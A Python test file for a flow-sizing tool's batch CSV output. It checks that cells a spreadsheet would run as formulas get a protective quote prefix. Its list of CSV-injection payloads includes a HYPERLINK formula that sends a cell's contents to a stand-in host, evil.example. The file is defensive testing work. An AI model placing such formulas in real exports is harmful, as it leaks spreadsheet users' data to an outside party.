"""The batch form's formula guard as a spreadsheet meets it: every payload in every kind of column,
in rows that are sized and in rows that are refused, read back by Python's csv module. A cell that
a spreadsheet would run as a formula begins with the guard's '; any other is as read."""
import csv
import io
import pathlib
import subprocess
import tempfile
import unittest

from support import BINARY, CONDITIONS

OK_ROW = {"TAGNO": "FT", "SEIBAN": "J", "FLUID": "AIR", "IGAS": "1", "ITAP": "1", "QMAX": "1000",
          "QAV": "800", "GAMMAN": "1.293", "PHAI": "", "T1": "20", "IPUNIT": "2", "P1": "1000",
          "K": "1", "IITA": "0.018", "KAPPA": "1.4", "IMATP": "1", "D20": "100", "IMATO": "1",
          "DP": "2500", "BORE_INSTALLED": "", "U_DP": "", "NOTE": ""}
HEADER = CONDITIONS + ["BORE_INSTALLED", "U_DP", "NOTE"]

# Each character class that starts a formula, alone and after the control bytes a spreadsheet
# drops; and what starts none: a blank first, a plain number, a plain text.
GUARDED = ['=HYPERLINK("http://evil.example/?"&A1,"click")', "=1+1", "\0=1+1", "\x01=", "\x01\x1f@x",
           "\t=", "\tT", "\rS", "+J-1", "-AIR", "@SUM(A1)", "-", "-1,5"]
AS_READ = [" =1+1", "\x01 =1+1", "-12.5", "+3", "+1E3", "-1E3", "AIR", "x=1"]

# Where a payload goes, and whether its row is then still sized: a text column (TAGNO, at most
# 20 bytes), a column passed through (NOTE), the humidity that a dry gas does not read, a code
# (IGAS), a number (QMAX), the installed bore, an instrument's uncertainty. A row whose payload
# leaves it sized is refused too by a DP of 0, so that every column kind meets both row kinds.
COLUMNS = ["TAGNO", "NOTE", "PHAI", "IGAS", "QMAX", "BORE_INSTALLED", "U_DP"]


def starts_formula(cell):
    """Whether a spreadsheet takes the cell for a formula: past NUL and the other control bytes
    (TAB and CR start one themselves), = + - @ TAB or CR, and not a plain number."""
    rest = cell.lstrip("".join(chr(c) for c in [*range(0x20), 0x7F] if c not in (9, 13)))
    if not rest or rest[0] not in "=+-@\t\r":
        return False
    try:
        float(cell.strip(" \t").replace("D", "E"))
        return "," in cell
    except ValueError:
        return True


def batch(rows):
    """The results of `orifice --batch --iso2003 --uncertainty` for the rows, read by csv."""
    text = io.StringIO(newline="")
    writer = csv.DictWriter(text, fieldnames=HEADER, lineterminator="\n")
    writer.writeheader()
    writer.writerows(rows)
    with tempfile.TemporaryDirectory() as work:
        path = pathlib.Path(work)
        (path / "rows.csv").write_text(text.getvalue(), encoding="utf-8", newline="")
        run = subprocess.run([BINARY, "--batch", "rows.csv", "--output", "out.csv", "--iso2003",
                              "--uncertainty"], cwd=work, capture_output=True)
        assert run.returncode in (0, 1), run.stderr
        with open(path / "out.csv", encoding="utf-8", newline="") as out:
            return list(csv.reader(out))


class FormulaGuard(unittest.TestCase):
    def test_the_payloads_are_classed_as_a_spreadsheet_would(self):
        for payload in GUARDED:
            self.assertTrue(starts_formula(payload), repr(payload))
        for payload in AS_READ:
            self.assertFalse(starts_formula(payload), repr(payload))

    def test_every_payload_in_every_column_kind_of_ok_and_error_rows(self):
        cases = []  # (payload, column, refused by DP)
        for payload in GUARDED + AS_READ:
            for column in COLUMNS:
                for refused in (False, True):
                    cases.append((payload, column, refused))
        rows = []
        for payload, column, refused in cases:
            row = dict(OK_ROW, **{column: payload})
            if column == "BORE_INSTALLED":
                row["QMAX"] = ""  # the QMAX at DP of the bore installed
            if refused:
                row["DP"] = "0"
            rows.append(row)
        results = batch(rows)
        header = results[0]
        self.assertEqual(header[:len(HEADER)], HEADER)
        status = header.index("STATUS")
        self.assertEqual(len(results), len(cases) + 1)
        statuses = set()
        for (payload, column, refused), record in zip(cases, results[1:]):
            with self.subTest(payload=payload, column=column, refused=refused):
                cell = record[HEADER.index(column)]
                expected = "'" + payload if payload in GUARDED else payload
                self.assertEqual(cell, expected)
                statuses.add((column, record[status] == "ok"))
                # No other cell of the record starts a formula either.
                for other in record:
                    self.assertFalse(starts_formula(other), repr(other))
        # Each column kind met in a sized row and in a refused one (a code, a number, a bore and
        # an uncertainty that take a number cell are sized with one only).
        for column in COLUMNS:
            self.assertIn((column, False), statuses, column)
        for column in ["TAGNO", "NOTE", "PHAI", "QMAX", "BORE_INSTALLED", "U_DP"]:
            self.assertIn((column, True), statuses, column)

    def test_a_decimal_comma_of_a_file_of_semicolons_stays_a_number(self):
        # T1 -1,5 is -1.5 deg C in a file separated by semicolons: the row is sized, and the cell
        # is as read, in a sized row and in a refused one.
        rows = [dict(OK_ROW, T1="-1,5"), dict(OK_ROW, T1="-1,5", DP="0")]
        text = io.StringIO(newline="")
        writer = csv.DictWriter(text, fieldnames=HEADER, delimiter=";", lineterminator="\n")
        writer.writeheader()
        writer.writerows(rows)
        run = subprocess.run([BINARY, "--batch", "-"], input=text.getvalue().encode(), capture_output=True)
        self.assertEqual(run.returncode, 1, run.stderr)
        records = list(csv.reader(io.StringIO(run.stdout.decode(), newline=""), delimiter=";"))
        t1, status = HEADER.index("T1"), records[0].index("STATUS")
        self.assertEqual([r[t1] for r in records[1:]], ["-1,5", "-1,5"])
        self.assertEqual([r[status] for r in records[1:]], ["ok", "error: DP: not greater than 0"])


if __name__ == "__main__":
    unittest.main()
